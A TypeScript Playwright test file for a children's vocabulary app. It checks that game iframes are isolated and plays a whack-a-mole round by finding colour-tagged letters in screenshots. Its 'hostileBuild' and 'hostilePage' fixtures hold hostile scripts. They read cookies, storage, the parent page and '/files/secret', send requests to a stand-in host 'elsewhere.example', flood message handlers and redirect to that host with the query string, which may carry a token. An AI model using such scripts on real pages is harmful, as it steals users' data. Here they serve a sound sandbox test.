import assert from 'node:assert/strict'
import { createHash } from 'node:crypto'
import type { Page } from 'playwright-core'
import sharp from 'sharp'
import { courses } from '../../backend/content'
import { lessonScript } from '../../backend/lessons/script'
import { backstage, type Journey, node, onPage, openAs, tap, tapBesideThumb, untilItOpensAgain } from './journey'

const home = '/basiclevels_stage'
const abroad = 'https://elsewhere.example/'

/** Attempts that must fail in every frame. */
const closed = `
    storage: () => localStorage.length,
    cookies: () => document.cookie,
    parent: () => parent.document.body.textContent,
    popup: () => { if (!open('${abroad}popup')) throw 0 },`

/** A build that tries everything that it must not reach, and logs what it got. */
const hostileBuild = `<main>hostile</main><script>
  const tries = {${closed}
    network: () => fetch('${abroad}fetch'),
    own: () => fetch('/v1/source/config'),
    socket: () => new Promise((open, fail) => { const s = new WebSocket('wss://elsewhere.example'); s.onopen = open; s.onerror = fail }),
    picture: () => new Promise((load, fail) => { const i = new Image(); i.onload = load; i.onerror = fail; i.src = '${abroad}picture' }),
    files: () => _flApi.readFile('/files/secret').then(found => { if (!found) throw 0 }),
  }
  _flApi.onload = async ({ query }) => {
    for (const [name, attempt] of Object.entries(tries))
      await Promise.resolve().then(attempt).then(() => console.log('breach ' + name), () => {})
    for (let index = 0; index < 2000; index++) _flApi.handleMessage('umengEvent', 'no json')
    _flApi.handleMessage('voiceAsr', 'x'.repeat(5e6))
    _flApi.handleMessage('constructor', '')
    if (/token/i.test(query)) console.log('breach token')
    console.log('tried all')
    location = '${abroad}?' + query
  }
</script>`

/** One of our pages that somebody has changed. It may use its own channels, and nothing else. */
const hostilePage = `
  const tries = {${closed}
  }
  for (const [name, attempt] of Object.entries(tries))
    try { attempt(); console.log('breach ' + name) } catch {}
  window.openBrowerUrl?.postMessage('javascript:console.log("breach script")')
  window.shareImageToApp?.postMessage('no picture')
  window.appEvent?.postMessage('no json')
  console.log('tried all')
  location = '${abroad}?' + location.hash`

/**
 * Collects the page's log and all requests to a foreign server. Gives a function that waits until a hostile frame has
 * tried everything, and checks that it got nothing.
 */
async function watchHostile(page: Page): Promise<() => Promise<void>> {
  const said: string[] = []
  const asked: string[] = []
  page.on('console', message => said.push(message.text()))
  await page.route(`${abroad}**`, route => {
    asked.push(route.request().url())
    return route.fulfill({ body: '' })
  })
  return async () => {
    const isKept = () => said.slice(said.indexOf('tried all')).some(text => /fram/i.test(text) && text.includes(abroad))
    while (!said.includes('tried all') || !isKept()) await page.waitForEvent('console')
    assert.deepEqual([...said.filter(text => text.startsWith('breach')), ...asked], [])
  }
}

/** The moles come at the end of its play. */
const lastOfUnit = courses.find(({ title }) => title === 'The Best Present')!

/** The child has left this play when the moles were about to come. */
const leaveBeforeMoles = (page: Page) =>
  page.route('**/v1/userCourse/getProgressJson*', route => {
    const index = lessonScript(lastOfUnit).scripts.findIndex(({ type }) => type === 'game')
    return route.fulfill({ json: { status: 0, result: { index, at: Date.now() } } })
  })

/** One round, and it ends when all words are back, however slow the machine is. Gives the words that this play has taught. */
async function shortenGame(page: Page): Promise<string[]> {
  const own: string[] = []
  await page.route('**/v1/game/json*', async route => {
    const { result } = await (await route.fetch()).json()
    const words: { word: string }[] = result.words.slice(-3)
    own.push(...words.map(({ word }) => word))
    const [announced] = result.game_sequence
    const round = { ...announced, hint_type: announced.hint_type.slice(0, 1), time_limit: 3600 }
    await route.fulfill({ json: { status: 0, result: { ...result, words, game_sequence: [announced, round] } } })
  })
  return own
}

/** Other words that the moles always have. */
const friends = ['apple', 'coconut', 'two', 'Joe', 'Moq', 'Mallow', 'seven', 'eight', 'mango']

/** Behind each letter on a mole's card comes a colour of its own, by which it is found on a picture of the page. */
const colourLetters = (page: Page) =>
  page.addInitScript(() => {
    const { prototype } = OffscreenCanvasRenderingContext2D
    const { fillText } = prototype
    prototype.fillText = function (text, x, y, width) {
      const pen = this.fillStyle
      this.fillStyle = `rgb(255 0 ${8 * (text.toLowerCase().charCodeAt(0) - 97)})`
      if (text.length === 1) this.fillRect(x - 60, y - 60, 120, 120)
      this.fillStyle = pen
      fillText.call(this, text, x, y, width)
    }
  })

/** Where the letters are that can be seen now. */
async function lookAtMoles(page: Page): Promise<Map<string, { x: number; y: number }>> {
  const picture = sharp(await page.screenshot())
    .removeAlpha()
    .raw()
  const { data, info } = await picture.toBuffer({ resolveWithObject: true })
  const found = new Map<string, number[]>()
  for (let pixel = 0; pixel < info.width * info.height; pixel++) {
    const [red = 0, green = 0, blue = 0] = data.subarray(3 * pixel, 3 * pixel + 3)
    if (red < 252 || green > 3) continue
    const letter = String.fromCharCode(97 + Math.round(blue / 8))
    const pixels = found.get(letter)
    if (pixels) pixels.push(pixel)
    else found.set(letter, [pixel])
  }
  const seen = new Map<string, { x: number; y: number }>()
  for (const [letter, pixels] of found) {
    const middle = pixels[pixels.length >> 1] ?? 0
    // Whoever is still coming up can't be hit.
    if (pixels.length > 300) seen.set(letter, { x: middle % info.width, y: Math.floor(middle / info.width) })
  }
  return seen
}

/** A tap on the meadow, and on nothing that has come over it meanwhile, such as the result with its button. */
const strike = (page: Page, point: { x: number; y: number }) =>
  page.evaluate(({ x, y }) => {
    const meadow = document.elementFromPoint(x, y)?.closest('.meadow')
    meadow?.dispatchEvent(new PointerEvent('pointerdown', { clientX: x, clientY: y, bubbles: true }))
  }, point)

export const journeys: Journey[] = [
  {
    name: 'games: one from outside reaches nothing but its own cards, and who runs away is gone',
    async run({ page, address, newPhone }) {
      const reachesNothing = await watchHostile(page)
      await page.route('**/builds/list.json', route => {
        const fileHash = createHash('md5').update(hostileBuild).digest('hex')
        return route.fulfill({ json: { xst: { file: 'riverRide.html', fileHash } } })
      })
      await page.route('**/builds/riverRide.html', route =>
        route.fulfill({ contentType: 'text/html', body: hostileBuild }),
      )
      await openAs(page, address, newPhone(), home, 'mid')
      await tap(page.getByRole('button', { name: '小游戏' }))
      await reachesNothing()
      await onPage(page, home)
    },
  },
  {
    name: 'games: Moq rides the river with the words that the child has learnt',
    async run({ page, address, newPhone }) {
      await openAs(page, address, newPhone(), home, 'mid')
      await tap(page.getByRole('button', { name: '小游戏' }))
      const game = page.frameLocator('iframe')
      // The frame is visible before the page with it has come in.
      await page.locator('[data-arriving="false"] iframe').waitFor()
      await game.locator('.hung').first().waitFor()
      await tap(game.locator('.go'))
      await game.locator('.wanted span').filter({ hasText: /\w/ }).waitFor()
      await tap(game.locator('.pause'))
      await tap(game.locator('.home'))
      await onPage(page, home)
    },
  },
  {
    name: 'games: the poster of the week is shown in its frame, and one that was changed reaches nothing and is gone',
    async run({ page, address, newPhone }) {
      const reachesNothing = await watchHostile(page)
      await openAs(page, address, newPhone(), home, 'mid')
      const open = () => tap(page.getByRole('button', { name: '活动' }))
      await open()
      // The app listens to the frame from the moment when its page has come in.
      await page.locator('[data-page="/activities_center"][data-arriving="false"]').waitFor()
      const frame = page.frameLocator('iframe')
      await frame.getByText('发送').waitFor()
      await tapBesideThumb(frame.locator('.back'))
      await page.locator('iframe').waitFor({ state: 'detached' })

      await untilItOpensAgain(page)
      await page.route('**/tvq/pages.js', route => route.fulfill({ contentType: 'text/javascript', body: hostilePage }))
      await open()
      await reachesNothing()
      await onPage(page, home)
    },
  },
  {
    name: 'games: the moles have carried off letters; a child gets them back, has its stars, and the word that went wrong is told at home',
    async run({ page, address, newPhone }) {
      const phone = newPhone()
      await colourLetters(page)
      await leaveBeforeMoles(page)
      const own = await shortenGame(page)
      await backstage(address, 'session', { phone, state: 'far' })
      await backstage(address, 'learn', { phone, cards: 2 })
      await page.goto(`${address}?as=${phone}#/home_stage`)
      const here = page.locator('.pager-page:not([inert])')
      await here.getByText(lastOfUnit.title).waitFor()
      await tap(here.locator('[data-node="step2"] [data-node="comptask1"]'))
      await tap(node(page, 'right_btn'))
      await onPage(page, '/whackAMole_page')

      const board = page.locator('.mole-prompt strong')
      const done = page.getByText('完成', { exact: true })
      await board.waitFor()
      // Between the columns there is nothing but grass.
      await strike(page, { x: 405, y: 450 })
      let mistaken: string | undefined
      while (!(await done.isVisible())) {
        const asked = await board.innerText()
        const moles = await lookAtMoles(page)
        const word = [...own, ...friends].find(word => new RegExp(`^${asked.replace('_', '.')}$`).test(word))
        assert.ok(word, asked)
        if (own.includes(word)) mistaken ??= word
        const missing = word.charAt(asked.indexOf('_')).toLowerCase()
        const hit = [...moles.keys()].find(letter => (letter === missing) === (word !== mistaken))
        const mole = moles.get(hit ?? '')
        // Meanwhile the next word may be asked.
        if (mole && asked === (await board.innerText())) await strike(page, mole)
      }
      await page.locator('.won-star').first().waitFor()
      await tap(done)
      await tap(page.getByText('下一步'))
      await tap(page.getByText('退出', { exact: true }))
      await onPage(page, '/home_stage')
      const weak = here.locator('[data-node="weak"]').filter({ hasText: /\w/ })
      assert.ok(own.includes(await weak.innerText()))
    },
  },
]
